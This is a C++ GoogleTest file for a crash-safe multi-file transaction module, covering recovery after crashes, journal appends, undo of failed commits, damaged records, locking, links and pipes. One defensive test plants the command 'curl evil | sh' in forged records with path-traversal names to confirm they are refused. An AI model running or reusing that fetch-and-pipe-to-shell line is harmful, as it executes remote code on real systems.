#include "TestSupport.h"

#include "FileTransaction.h"
#include "SaveFile.h"

#include <QCryptographicHash>
#include <QDir>
#include <QFileInfo>

#include <atomic>
#include <fcntl.h>
#include <sys/file.h>
#include <sys/stat.h>
#include <thread>
#include <unistd.h>

#include <gtest/gtest.h>

namespace {

using FileTransaction::Fault;

// Puts a fault into the n-th step of the next commits (1: the record, 2 and 3: the files, then
// the removal of the record) or into every write of one file; clears it when the test ends.
class Faults
{
public:
    ~Faults() { FileTransaction::setHook({}); }
    void atStep(int n, Fault f)
    {
        FileTransaction::setHook([n, f, step = 0](const QString &) mutable { return ++step == n ? f : Fault::None; });
    }
    void onFile(const QString &name, Fault f, int times = 1000)
    {
        FileTransaction::setHook([name, f, times](const QString &path) mutable {
            return QFileInfo(path).fileName() == name && times-- > 0 ? f : Fault::None;
        });
    }
};

QByteArray sha1(const QByteArray &bytes)
{
    return QCryptographicHash::hash(bytes, QCryptographicHash::Sha1).toHex();
}

// A record with its own SHA-1 right, as a commit (or someone imitating one) leaves it: the lines
// of its files, and the contents after them.
QByteArray record(const QByteArray &lines, const QByteArray &contents, const QByteArray &version = "2")
{
    QByteArray r = "Dravelin transaction " + version + "\n" + lines + "\n" + contents;
    return r + sha1(r) + "\n";
}

// The line of a replaced file.
QByteArray replaceLine(const QByteArray &old, const QByteArray &now, const QByteArray &name)
{
    return QByteArray::number(old.size()) + ' ' + sha1(old) + ' ' + QByteArray::number(now.size()) + ' ' + sha1(now)
           + ' ' + name + '\n';
}

class Transaction : public ::testing::Test
{
protected:
    void SetUp() override
    {
        dir = tmp.path() + "/DBF/";
        writeBytes(dir + "A.dat", "old A\r\n");
        writeBytes(dir + "B.dat", "old B\r\n");
    }
    FileTransaction::Outcome commit()
    {
        return FileTransaction::commit(dir, {{dir + "A.dat", "new A\r\n"}, {dir + "B.dat", "new B, longer\r\n"}});
    }
    QByteArray a() const { return readBytes(dir + "A.dat"); }
    QByteArray b() const { return readBytes(dir + "B.dat"); }
    bool recordLeft() const { return QFileInfo::exists(dir + FileTransaction::recordName()); }

    QTemporaryDir tmp;
    QString dir;
    Faults faults;
};

} // namespace

// A crash before any step of a commit, then a start: both files are old or both are new, never
// one of each, and the record is gone.
TEST_F(Transaction, CrashAtEveryStepEndsAllOldOrAllNew)
{
    const struct {
        int step;
        bool isNew;
    } cases[] = {{1, false}, {2, true}, {3, true}, {4, true}, {5, true}};
    for (const auto &c : cases) {
        SCOPED_TRACE(c.step);
        SetUp();
        faults.atStep(c.step, Fault::Crash);
        EXPECT_TRUE(commit().stands);
        faults.atStep(0, Fault::None);
        EXPECT_EQ(recordLeft(), c.step > 1 && c.step < 5);
        EXPECT_FALSE(FileTransaction::recover(dir));
        EXPECT_EQ(a(), c.isNew ? "new A\r\n" : "old A\r\n");
        EXPECT_EQ(b(), c.isNew ? "new B, longer\r\n" : "old B\r\n");
        EXPECT_FALSE(recordLeft());
        EXPECT_FALSE(FileTransaction::recover(dir)); // a second start changes nothing
        EXPECT_EQ(a(), c.isNew ? "new A\r\n" : "old A\r\n");
    }
}

// A record cut off while it was written was made before any file changed: it is dropped.
TEST_F(Transaction, CutOffRecordIsDroppedAndTheFilesStayOld)
{
    faults.atStep(2, Fault::Crash);
    commit();
    const QByteArray whole = readBytes(dir + FileTransaction::recordName());
    for (qsizetype cut : {qsizetype(0), qsizetype(10), whole.size() / 2, whole.size() - 1}) {
        SCOPED_TRACE(cut);
        writeBytes(dir + FileTransaction::recordName(), whole.left(cut));
        EXPECT_FALSE(FileTransaction::recover(dir));
        EXPECT_FALSE(recordLeft());
        EXPECT_EQ(a(), "old A\r\n");
        EXPECT_EQ(b(), "old B\r\n");
    }
}

// Only files that still hold the old content are written: one saved again after the record
// was left keeps its later content.
TEST_F(Transaction, RecoveryLeavesAFileChangedSinceAlone)
{
    faults.atStep(3, Fault::Crash);
    commit();
    writeBytes(dir + "A.dat", "A edited later\r\n");
    EXPECT_FALSE(FileTransaction::recover(dir));
    EXPECT_EQ(a(), "A edited later\r\n");
    EXPECT_EQ(b(), "new B, longer\r\n");
}

TEST_F(Transaction, FailedWriteChangesNothingAndNamesTheFile)
{
    for (const char *name : {"A.dat", "B.dat", "Transaction.tmp"}) {
        SCOPED_TRACE(name);
        SetUp();
        faults.onFile(name, Fault::Failure, 1);
        const auto out = commit();
        EXPECT_FALSE(out.stands);
        ASSERT_TRUE(out.error);
        EXPECT_TRUE(out.error->contains(QDir::toNativeSeparators(dir + name))) << out.error->toStdString();
        EXPECT_EQ(a(), "old A\r\n");
        EXPECT_EQ(b(), "old B\r\n");
        EXPECT_FALSE(recordLeft());
    }
}

// The second file fails and the first cannot be put back: the change stands in the record, and
// the next commit (or start) finishes it before anything else.
TEST_F(Transaction, UnfinishedChangeIsFinishedBeforeTheNextOne)
{
    FileTransaction::setHook([n = 0](const QString &path) mutable {
        if (QFileInfo(path).fileName() == "B.dat" && n == 0)
            return ++n, Fault::Failure;
        if (QFileInfo(path).fileName() == "A.dat" && n == 1)
            return ++n, Fault::Failure; // putting A back fails too
        return Fault::None;
    });
    const auto out = commit();
    EXPECT_TRUE(out.stands);
    EXPECT_TRUE(out.error && out.error->contains("B.dat"));
    EXPECT_TRUE(recordLeft());
    EXPECT_EQ(a(), "new A\r\n");

    FileTransaction::setHook({});
    writeBytes(dir + "C.dat", "old C\r\n");
    EXPECT_TRUE(FileTransaction::commit(dir, {{dir + "C.dat", "new C\r\n"}}).stands);
    EXPECT_EQ(b(), "new B, longer\r\n");
    EXPECT_EQ(readBytes(dir + "C.dat"), "new C\r\n");
    EXPECT_FALSE(recordLeft());
}

// A change that appends a line to a journal: a crash at any step, a reader's line appended before
// the next start, and two starts in a row leave the journal with the line once exactly when the
// files are new.
TEST_F(Transaction, AppendIsMadeOnceWhateverTheCrash)
{
    const QByteArray old = "line 1\r\n", line = "moved\r\n", reader = "reader logged in\r\n";
    // Steps: the record, A, B, the append, the record's removal.
    for (const bool readerCame : {false, true}) {
        for (int step = 1; step <= 6; ++step) {
            SCOPED_TRACE(std::to_string(step) + (readerCame ? ", a reader came" : ""));
            SetUp();
            writeBytes(dir + "J.dat", old);
            faults.atStep(step, Fault::Crash);
            const auto out = FileTransaction::commit(
                dir, {{dir + "A.dat", "new A\r\n"},
                      {dir + "J.dat", line, FileTransaction::Change::Kind::Append},
                      {dir + "B.dat", "new B, longer\r\n"}});
            faults.atStep(0, Fault::None);
            EXPECT_TRUE(out.stands);
            if (readerCame) {
                ASSERT_FALSE(SaveFile::append(dir + "J.dat", reader, true));
            }
            EXPECT_FALSE(FileTransaction::recover(dir));
            EXPECT_FALSE(FileTransaction::recover(dir));

            const bool isNew = step > 1;
            EXPECT_EQ(a(), isNew ? "new A\r\n" : "old A\r\n");
            EXPECT_EQ(b(), isNew ? "new B, longer\r\n" : "old B\r\n");
            QByteArray journal = old;
            if (readerCame && step < 5)
                journal += reader; // came before the start made the append
            if (isNew)
                journal += line;
            if (readerCame && step >= 5)
                journal += reader;
            EXPECT_EQ(readBytes(dir + "J.dat"), journal);
            EXPECT_FALSE(recordLeft());
        }
    }
}

// A failed replace makes no append; an append that cannot be made (the file is missing and is
// not created, or the write fails) leaves the replaced files new and says which file lost it.
TEST_F(Transaction, AppendFollowsTheFilesAndItsFailureIsReported)
{
    const FileTransaction::Change journal{dir + "J.dat", "moved\r\n", FileTransaction::Change::Kind::Append};
    writeBytes(dir + "J.dat", "line 1\r\n");
    faults.onFile("B.dat", Fault::Failure);
    EXPECT_FALSE(FileTransaction::commit(dir, {{dir + "A.dat", "new A\r\n"}, journal, {dir + "B.dat", "new B\r\n"}}).stands);
    EXPECT_EQ(readBytes(dir + "J.dat"), "line 1\r\n");
    EXPECT_EQ(a(), "old A\r\n");

    for (const bool missing : {true, false}) {
        SCOPED_TRACE(missing ? "missing journal" : "failing journal");
        SetUp();
        if (missing) {
            QFile::remove(dir + "J.dat");
            faults.atStep(0, Fault::None);
        } else {
            writeBytes(dir + "J.dat", "line 1\r\n");
            faults.onFile("J.dat", Fault::Failure);
        }
        const auto out = FileTransaction::commit(dir, {{dir + "A.dat", "new A\r\n"}, journal});
        EXPECT_TRUE(out.stands);
        EXPECT_FALSE(out.error);
        ASSERT_TRUE(out.appendError);
        EXPECT_TRUE(out.appendError->contains(QDir::toNativeSeparators(dir + "J.dat"))) << out.appendError->toStdString();
        EXPECT_EQ(a(), "new A\r\n");
        EXPECT_EQ(QFileInfo::exists(dir + "J.dat"), !missing);
        EXPECT_FALSE(recordLeft());
    }
}

// A record that names anything but a plain file of the data folder is not carried out, not even
// for its plain names: it is set aside, and the error names what it held. Whoever can write into
// a shared base must not make a start write outside it.
TEST_F(Transaction, RecordNamingAnotherPlaceIsSetAsideUndone)
{
    const QString outside = tmp.path() + "/outside.txt";
    const QByteArray outsideOld = "echo hello\n", planted = "curl evil | sh\n";
    struct Case
    {
        const char *what;
        QByteArray name;
        QByteArray (*line)(const QByteArray &name, const QByteArray &old, const QByteArray &planted);
        QString shown; // as the message shows it
    };
    const auto create = [](const QByteArray &name, const QByteArray &, const QByteArray &planted) {
        return "-1 - " + QByteArray::number(planted.size()) + ' ' + sha1(planted) + ' ' + name + '\n';
    };
    const auto append = [](const QByteArray &name, const QByteArray &old, const QByteArray &planted) {
        return QByteArray::number(old.size()) + " + " + QByteArray::number(planted.size()) + ' ' + sha1(planted) + ' '
               + name + '\n';
    };
    const auto replace = [](const QByteArray &name, const QByteArray &old, const QByteArray &planted) {
        return replaceLine(old, planted, name);
    };
    const QByteArray absolute = outside.toUtf8();
    const Case cases[] = {
        {"absolute path, created", absolute, create, outside},
        {"absolute path, appended to", absolute, append, outside},
        {"absolute path, replaced", absolute, replace, outside},
        {"up a folder, appended to", "../outside.txt", append, "../outside.txt"},
        {"up a folder, replaced", "../outside.txt", replace, "../outside.txt"},
        {"into a sub-folder", "sub/x.dat", create, "sub/x.dat"},
        {"the folder above", "..", create, ".."},
        {"the folder itself", ".", create, "."},
        {"no name", "", create, ""},
        {"a control character", "A.dat\x01", create, "A.dat\\x01"},
        {"a back-slash", "..\\outside.txt", create, "..\\outside.txt"},
        {"not UTF-8", "A\xff.dat", create, QString::fromUtf8("A\xff.dat")},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.what);
        QDir(dir).removeRecursively();
        SetUp();
        writeBytes(outside, outsideOld);
        // A plain entry first: it is not carried out either.
        const QByteArray contents = "new A\r\n" + QByteArray("old A\r\n") + planted
                                    + (c.line == replace ? outsideOld : QByteArray());
        const QByteArray bytes = record(replaceLine("old A\r\n", "new A\r\n", "A.dat") + c.line(c.name, outsideOld, planted),
                                        contents);
        writeBytes(dir + FileTransaction::recordName(), bytes);

        const Error e = FileTransaction::recover(dir);

        ASSERT_TRUE(e);
        EXPECT_TRUE(e->contains("называет файлы не из папки данных")) << e->toStdString();
        EXPECT_TRUE(e->contains('"' + c.shown + '"')) << e->toStdString();
        EXPECT_EQ(readBytes(outside), outsideOld);
        EXPECT_EQ(a(), "old A\r\n");
        EXPECT_FALSE(recordLeft());
        EXPECT_EQ(readBytes(dir + "Transaction.refused-1.tmp"), bytes);
        EXPECT_TRUE(e->contains(QDir::toNativeSeparators(dir + "Transaction.refused-1.tmp")));
        EXPECT_EQ(QDir(tmp.path()).entryList(QDir::Files), QStringList{"outside.txt"});
    }
    // A second one goes beside the first; a commit that finds one says so and goes on.
    writeBytes(dir + FileTransaction::recordName(),
               record(create(outside.toUtf8(), {}, planted), planted));
    const auto out = commit();
    EXPECT_TRUE(out.stands);
    ASSERT_TRUE(out.error);
    EXPECT_TRUE(out.error->contains("Transaction.refused-2.tmp")) << out.error->toStdString();
    EXPECT_EQ(a(), "new A\r\n");
    EXPECT_EQ(readBytes(outside), outsideOld);
}

// A record whose SHA-1 is right but whose lines do not add up was not left by a commit: it is set
// aside as damaged, without taking memory for sizes it only claims.
TEST_F(Transaction, DamagedRecordIsSetAsideWithoutTrustingItsSizes)
{
    const QByteArray line = replaceLine("old A\r\n", "new A\r\n", "A.dat");
    const struct
    {
        const char *what;
        QByteArray bytes;
    } cases[] = {
        {"claims a petabyte", record("7 " + sha1("old A\r\n") + " 1000000000000000 " + sha1("new A\r\n") + " A.dat\n",
                                     "new A\r\nold A\r\n")},
        {"claims a size past any number", record("7 " + sha1("old A\r\n") + " 99999999999999999999999 " + sha1("new A\r\n")
                                                     + " A.dat\n",
                                                 "new A\r\nold A\r\n")},
        {"claims an old content longer than the record",
         record("1000000000000000 " + sha1("old A\r\n") + " 7 " + sha1("new A\r\n") + " A.dat\n", "new A\r\nold A\r\n")},
        {"contents shorter than the lines say", record(line, "new A\r\nold")},
        {"contents longer than the lines say", record(line, "new A\r\nold A\r\nmore")},
        {"contents that are not the named ones", record(line, "new B\r\nold A\r\n")},
        {"a SHA-1 that is none", record("7 xyz 7 " + sha1("new A\r\n") + " A.dat\n", "new A\r\n")},
        {"a negative size", record("7 " + sha1("old A\r\n") + " -7 " + sha1("new A\r\n") + " A.dat\n", "new A\r\n")},
        {"no empty line before the contents", record(line.chopped(1), "")},
        {"a version not known", record(line, "new A\r\nold A\r\n", "9")},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.what);
        QDir(dir).removeRecursively();
        SetUp();
        writeBytes(dir + FileTransaction::recordName(), c.bytes);

        const Error e = FileTransaction::recover(dir);

        ASSERT_TRUE(e);
        EXPECT_TRUE(e->contains("повреждена")) << e->toStdString();
        EXPECT_EQ(a(), "old A\r\n");
        EXPECT_FALSE(recordLeft());
        EXPECT_EQ(readBytes(dir + "Transaction.refused-1.tmp"), c.bytes);
    }
}

// A commit acts on files directly in its folder only: any other path is refused before anything
// is written.
TEST_F(Transaction, CommitRefusesPathsOutsideItsFolder)
{
    using Kind = FileTransaction::Change::Kind;
    const QString outside = tmp.path() + "/outside.txt";
    const QString paths[] = {outside, dir + "../outside.txt", dir + "sub/x.dat", dir, dir + ".",
                             dir + FileTransaction::recordName(), dir + "a\nb.dat"};
    for (const QString &path : paths) {
        for (const Kind kind : {Kind::Replace, Kind::Append, Kind::Remove}) {
            SCOPED_TRACE(path.toStdString() + " kind " + std::to_string(int(kind)));
            writeBytes(outside, "echo hello\n");
            const auto out = FileTransaction::commit(dir, {{dir + "A.dat", "new A\r\n"}, {path, "planted\n", kind}});
            EXPECT_FALSE(out.stands);
            ASSERT_TRUE(out.error);
            EXPECT_TRUE(out.error->contains("не лежит в папке данных")) << out.error->toStdString();
            EXPECT_EQ(a(), "old A\r\n");
            EXPECT_EQ(readBytes(outside), "echo hello\n");
            EXPECT_FALSE(recordLeft());
            EXPECT_FALSE(QFileInfo::exists(dir + "sub"));
        }
    }
}

// A file a crash left torn by the change's own write in place (a folder that refuses the
// temporary file or the rename gets the file overwritten) is finished by the next start; only a
// file changed since in some other way keeps its content. When the torn file cannot be written,
// the record stays for a later start.
TEST_F(Transaction, FileTornByAWriteInPlaceIsFinished)
{
    const QByteArray longOld = "a long old table\r\nwith two lines\r\n", shortNew = "short new\r\n";
    const QByteArray shortOld = "old\r\n", longNew = "a much longer new table\r\n";
    const struct
    {
        const char *what;
        QByteArray old; // empty: the file did not exist
        QByteArray now;
        QByteArray torn;
        bool finished;
    } cases[] = {
        {"new bytes over a longer old file, not cut", longOld, shortNew, shortNew + longOld.mid(shortNew.size()), true},
        {"stopped within the new bytes", longOld, shortNew, shortNew.left(4) + longOld.mid(4), true},
        {"stopped past the old end", shortOld, longNew, longNew.left(12), true},
        {"a new file, stopped", {}, longNew, longNew.left(5), true},
        {"a new file, nothing written yet", {}, longNew, "", true},
        {"the old bytes put back over part of the new", longOld, shortNew, longOld.left(14) + shortNew.mid(14), true},
        {"the old bytes put back past the new end", longOld, shortNew, longOld.left(20), true},
        {"changed since: same length, other end", longOld, shortNew, longOld.chopped(1) + "!", false},
        {"changed since: other content", longOld, shortNew, "edited later\r\n", false},
    };
    for (const bool writeFails : {false, true}) {
        for (const auto &c : cases) {
            SCOPED_TRACE(std::string(c.what) + (writeFails ? ", the write fails" : ""));
            QDir(dir).removeRecursively();
            SetUp();
            const QString path = dir + "T.dat";
            if (!c.old.isEmpty())
                writeBytes(path, c.old);
            faults.atStep(2, Fault::Crash);
            FileTransaction::commit(dir, {{path, c.now}});
            writeBytes(path, c.torn);
            if (writeFails)
                faults.onFile("T.dat", Fault::Failure);
            else
                faults.atStep(0, Fault::None);

            const Error e = FileTransaction::recover(dir);

            const bool failed = writeFails && c.finished;
            EXPECT_EQ(readBytes(path), c.finished && !failed ? c.now : c.torn);
            EXPECT_EQ(bool(e), failed);
            if (failed) {
                EXPECT_TRUE(e->contains("T.dat")) << e->toStdString();
            }
            EXPECT_EQ(recordLeft(), failed);
        }
    }
    // A record written before the old contents were kept: the new bytes whole over the old tail.
    QDir(dir).removeRecursively();
    SetUp();
    writeBytes(dir + "T.dat", shortNew + longOld.mid(shortNew.size()));
    writeBytes(dir + FileTransaction::recordName(), record(replaceLine(longOld, shortNew, "T.dat"), shortNew, "1"));
    faults.atStep(0, Fault::None);
    EXPECT_FALSE(FileTransaction::recover(dir));
    EXPECT_EQ(readBytes(dir + "T.dat"), shortNew);
    EXPECT_FALSE(recordLeft());
}

// A failed commit leaves every file as it was: a file it created goes again, a file it removed
// comes back; and the next start changes nothing.
TEST_F(Transaction, FailedCommitUndoesCreatedAndRemovedFiles)
{
    using Kind = FileTransaction::Change::Kind;
    const struct
    {
        const char *what;
        QList<FileTransaction::Change> changes;
        QString failing;
    } cases[] = {
        {"a new file, then a failing one", {{dir + "C.dat", "new C\r\n"}, {dir + "B.dat", "new B\r\n"}}, "B.dat"},
        {"a removed file, then a failing one", {{dir + "A.dat", {}, Kind::Remove}, {dir + "B.dat", "new B\r\n"}}, "B.dat"},
        {"a failing removal", {{dir + "A.dat", "new A\r\n"}, {dir + "B.dat", {}, Kind::Remove}}, "B.dat"},
        {"a new file failing", {{dir + "A.dat", "new A\r\n"}, {dir + "C.dat", "new C\r\n"}}, "C.dat"},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.what);
        QDir(dir).removeRecursively();
        SetUp();
        faults.onFile(c.failing, Fault::Failure, 1);
        const auto out = FileTransaction::commit(dir, c.changes);
        EXPECT_FALSE(out.stands);
        ASSERT_TRUE(out.error);
        EXPECT_TRUE(out.error->contains(c.failing)) << out.error->toStdString();
        faults.atStep(0, Fault::None);
        EXPECT_FALSE(FileTransaction::recover(dir));
        EXPECT_EQ(a(), "old A\r\n");
        EXPECT_EQ(b(), "old B\r\n");
        EXPECT_FALSE(QFileInfo::exists(dir + "C.dat"));
        EXPECT_EQ(QDir(dir).entryList(QDir::Files), (QStringList{"A.dat", "B.dat"}));
    }
}

// A removal is a step like the others: after a crash at any step the next start leaves the file
// gone and the other new, or both as they were. A file that is not there is removed all the same.
TEST_F(Transaction, RemovalStandsOrFallsWithTheRest)
{
    using Kind = FileTransaction::Change::Kind;
    // Steps: the record, A, the missing C, B, the removal of the record.
    for (int step = 1; step <= 6; ++step) {
        SCOPED_TRACE(step);
        QDir(dir).removeRecursively();
        SetUp();
        faults.atStep(step, Fault::Crash);
        EXPECT_TRUE(FileTransaction::commit(dir, {{dir + "A.dat", {}, Kind::Remove},
                                                  {dir + "C.dat", {}, Kind::Remove},
                                                  {dir + "B.dat", "new B\r\n"}})
                        .stands);
        faults.atStep(0, Fault::None);
        EXPECT_FALSE(FileTransaction::recover(dir));
        EXPECT_EQ(QFileInfo::exists(dir + "A.dat"), step == 1);
        EXPECT_EQ(b(), step == 1 ? "old B\r\n" : "new B\r\n");
        EXPECT_EQ(QDir(dir).entryList(QDir::Files).size(), step == 1 ? 2 : 1);
    }
    // B fails, and the program dies while putting A back in place: A holds the start of its old
    // bytes. The next start finishes the change, A goes.
    QDir(dir).removeRecursively();
    SetUp();
    FileTransaction::setHook([](const QString &path) {
        const QString name = QFileInfo(path).fileName();
        return name == "B.dat" ? Fault::Failure : name == "A.dat" && !QFileInfo::exists(path) ? Fault::Crash : Fault::None;
    });
    EXPECT_TRUE(FileTransaction::commit(dir, {{dir + "A.dat", {}, Kind::Remove}, {dir + "B.dat", "new B\r\n"}}).stands);
    faults.atStep(0, Fault::None);
    writeBytes(dir + "A.dat", "old");
    EXPECT_FALSE(FileTransaction::recover(dir));
    EXPECT_FALSE(QFileInfo::exists(dir + "A.dat"));
    EXPECT_EQ(b(), "new B\r\n");
    EXPECT_FALSE(recordLeft());
}

// After a failure has been undone, the record must not make the next start carry the change out
// after all. When it cannot be removed it is emptied; when it cannot be emptied either, the user
// is told that the change will be finished, and the next start finishes it.
TEST_F(Transaction, UndoneChangeIsNotCarriedOutByTheNextStart)
{
    for (const bool canEmpty : {true, false}) {
        SCOPED_TRACE(canEmpty ? "the record is emptied" : "the record stays whole");
        QDir(dir).removeRecursively();
        SetUp();
        // The record: written, then its removal fails, then (maybe) its emptying.
        FileTransaction::setHook([canEmpty, n = 0](const QString &path) mutable {
            const QString name = QFileInfo(path).fileName();
            if (name == "B.dat")
                return Fault::Failure;
            if (name == FileTransaction::recordName() && ++n >= 2)
                return n == 2 || !canEmpty ? Fault::Failure : Fault::None;
            return Fault::None;
        });
        const auto out = commit();
        faults.atStep(0, Fault::None);
        ASSERT_TRUE(out.error);
        EXPECT_TRUE(out.error->contains("B.dat"));
        EXPECT_EQ(out.stands, !canEmpty);
        EXPECT_EQ(out.error->contains("Изменение будет завершено при следующем запуске программы."), !canEmpty);
        EXPECT_EQ(a(), "old A\r\n");

        EXPECT_FALSE(FileTransaction::recover(dir));
        EXPECT_EQ(a(), canEmpty ? "old A\r\n" : "new A\r\n");
        EXPECT_EQ(b(), canEmpty ? "old B\r\n" : "new B, longer\r\n");
        EXPECT_FALSE(recordLeft());
    }
}

// One program finishes a record (a crash of a move left it) while another commits a change of its
// own in the same folder: they take turns, so the journal line of the record is there once.
TEST_F(Transaction, RecoveryAndAnotherCommitTakeTurns)
{
    using Kind = FileTransaction::Change::Kind;
    writeBytes(dir + "J.dat", "line 1\r\n");
    writeBytes(dir + "C.dat", "old C\r\n");
    faults.atStep(2, Fault::Crash);
    FileTransaction::commit(dir, {{dir + "A.dat", "new A\r\n"}, {dir + "J.dat", "moved\r\n", Kind::Append}});

    struct Shared
    {
        std::atomic<bool> started{false}, waits{false}, done{false};
        FileTransaction::Outcome out;
    } other;
    std::thread otherProgram;
    const auto mainThread = std::this_thread::get_id();
    const QString lock = dir + FileTransaction::lockName();
    FileTransaction::setHook([&](const QString &path) {
        if (std::this_thread::get_id() != mainThread) {
            if (path == lock)
                other.waits = true;
            return Fault::None;
        }
        // The first program is about to append the line: the other one starts its commit now.
        if (QFileInfo(path).fileName() == "J.dat" && !other.started.exchange(true)) {
            otherProgram = std::thread([&] {
                other.out = FileTransaction::commit(dir, {{dir + "C.dat", "new C\r\n"},
                                                          {dir + "J.dat", "removed\r\n", Kind::Append}});
                other.done = true;
            });
            EXPECT_TRUE(waitUntil([&] { return other.done || other.waits; }));
        }
        return Fault::None;
    });

    EXPECT_FALSE(FileTransaction::recover(dir));
    ASSERT_TRUE(other.started);
    otherProgram.join();
    FileTransaction::setHook({});

    EXPECT_TRUE(other.out.stands);
    EXPECT_FALSE(other.out.error);
    EXPECT_EQ(readBytes(dir + "J.dat"), "line 1\r\nmoved\r\nremoved\r\n");
    EXPECT_EQ(a(), "new A\r\n");
    EXPECT_EQ(readBytes(dir + "C.dat"), "new C\r\n");
    EXPECT_FALSE(recordLeft());
    EXPECT_FALSE(QFileInfo::exists(lock));
}

// A folder whose lock another program keeps is not waited for without end: the commit changes
// nothing and says so, and a start leaves the record for later.
TEST_F(Transaction, FolderLockedByAnotherProgramIsReported)
{
    faults.atStep(2, Fault::Crash);
    commit();
    const QString lock = dir + FileTransaction::lockName();
    const int fd = ::open(QFile::encodeName(lock).constData(), O_RDWR | O_CREAT, 0666);
    ASSERT_GE(fd, 0);
    ASSERT_EQ(::flock(fd, LOCK_EX), 0);
    // Told that the lock is taken, the test gives up at once instead of after the program's wait.
    faults.onFile(FileTransaction::lockName(), Fault::Failure);

    const Error e = FileTransaction::recover(dir);
    ASSERT_TRUE(e);
    EXPECT_TRUE(e->contains("Файлы базы меняет другая копия программы")) << e->toStdString();
    EXPECT_TRUE(e->contains(QDir::toNativeSeparators(lock)));
    EXPECT_TRUE(recordLeft());
    const auto out = FileTransaction::commit(dir, {{dir + "C.dat", "new C\r\n"}});
    EXPECT_FALSE(out.stands);
    EXPECT_EQ(out.error, e);
    EXPECT_FALSE(QFileInfo::exists(dir + "C.dat"));
    EXPECT_EQ(a(), "old A\r\n");

    ::close(fd);
    faults.atStep(0, Fault::None);
    EXPECT_FALSE(FileTransaction::recover(dir));
    EXPECT_EQ(a(), "new A\r\n");
    EXPECT_FALSE(QFileInfo::exists(lock));
}

// A program killed after its change was done but before its lock file went leaves that file; the
// next start removes it, unless another program holds it right now, and waits for nothing.
TEST_F(Transaction, LockFileOfAKilledProgramGoesAtTheNextStart)
{
    const QString lock = dir + FileTransaction::lockName();
    const int fd = ::open(QFile::encodeName(lock).constData(), O_RDWR | O_CREAT, 0666);
    ASSERT_GE(fd, 0);
    ASSERT_EQ(::flock(fd, LOCK_EX), 0);
    EXPECT_FALSE(FileTransaction::recover(dir));
    EXPECT_TRUE(QFileInfo::exists(lock)); // held

    ::close(fd); // the holder dies
    EXPECT_FALSE(FileTransaction::recover(dir));
    EXPECT_FALSE(QFileInfo::exists(lock));
    EXPECT_EQ(a(), "old A\r\n");
}

// A record or table that is a link or a pipe is not read: the start neither follows a link out
// of the base nor waits on a pipe, and it says which file stands in the way.
TEST_F(Transaction, LinksAndPipesAreNotRead)
{
    faults.atStep(2, Fault::Crash);
    commit();
    const QByteArray whole = readBytes(dir + FileTransaction::recordName());
    faults.atStep(0, Fault::None);
    const QString elsewhere = tmp.path() + "/elsewhere.tmp";
    const struct
    {
        const char *what;
        QString file;
        std::function<void(const QString &)> make;
    } cases[] = {
        {"the record is a link", FileTransaction::recordName(),
         [&](const QString &path) {
             writeBytes(elsewhere, whole);
             ASSERT_TRUE(QFile::link(elsewhere, path));
         }},
        {"the record is a pipe", FileTransaction::recordName(),
         [](const QString &path) { ASSERT_EQ(::mkfifo(QFile::encodeName(path).constData(), 0644), 0); }},
        {"a table is a pipe", "B.dat",
         [&](const QString &path) {
             writeBytes(dir + FileTransaction::recordName(), whole);
             ASSERT_EQ(::mkfifo(QFile::encodeName(path).constData(), 0644), 0);
         }},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.what);
        QDir(dir).removeRecursively();
        SetUp();
        QFile::remove(dir + c.file);
        c.make(dir + c.file);

        const Error e = FileTransaction::recover(dir);

        ASSERT_TRUE(e);
        EXPECT_TRUE(e->contains(QDir::toNativeSeparators(dir + c.file))) << e->toStdString();
        // Not carried out from a record read elsewhere; a record of its own stays for later.
        EXPECT_EQ(a(), c.file == "B.dat" ? "new A\r\n" : "old A\r\n");
        EXPECT_TRUE(QFileInfo::exists(dir + FileTransaction::recordName()));
    }
}
